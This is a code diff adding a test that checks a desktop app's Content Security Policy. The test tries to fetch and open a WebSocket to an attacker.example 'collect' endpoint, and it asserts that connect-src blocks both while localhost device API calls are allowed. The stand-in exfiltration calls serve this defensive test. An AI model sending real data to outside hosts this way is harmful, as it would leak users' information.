@@ -43,6 +43,47 @@ describe("main window", () => {
     assert.deepEqual(outcome, { ran: false, directive: "script-src-elem" });
   });
 
+  it("lets the page connect to the device API alone and open no frames", async () => {
+    // Each attempt reports the directive that refused it, or null when the policy let it through.
+    const refusals = await session.executeAsync(`
+      const done = arguments[arguments.length - 1];
+      const attempt = (start) => new Promise((settle) => {
+        const refused = (e) => settle(e.effectiveDirective);
+        document.addEventListener("securitypolicyviolation", refused, {once: true});
+        start().then(() => {
+          document.removeEventListener("securitypolicyviolation", refused);
+          settle(null);
+        });
+      });
+      const fetched = (url) => () => fetch(url).then(() => {}, () => new Promise((r) => setTimeout(r, 0)));
+      const socket = (url) => () => new Promise((ended) => {
+        const s = new WebSocket(url);
+        s.onerror = s.onclose = () => setTimeout(ended, 0);
+      });
+      const frame = (src) => () => new Promise((ended) => {
+        const f = document.createElement("iframe");
+        f.src = src;
+        f.onload = f.onerror = () => setTimeout(ended, 0);
+        document.body.append(f);
+        setTimeout(ended, 2000);
+      });
+      (async () => done({
+        elsewhere: await attempt(fetched("https://attacker.example/collect")),
+        socketElsewhere: await attempt(socket("wss://attacker.example/")),
+        deviceApi: await attempt(fetched("https://localhost:8443/health")),
+        liveChannel: await attempt(socket("wss://localhost:8443/app/orbilo")),
+        sameOriginFrame: await attempt(frame(location.origin + "/index.html")),
+      }))();
+    `);
+    assert.deepEqual(refusals, {
+      elsewhere: "connect-src",
+      socketElsewhere: "connect-src",
+      deviceApi: null,
+      liveChannel: null,
+      sameOriginFrame: "frame-src",
+    });
+  });
+
   it("refuses to shrink below 390 × 620 and has no upper limit", async () => {
     const rows = [
       [{ width: 200, height: 300 }, [390, 620]],
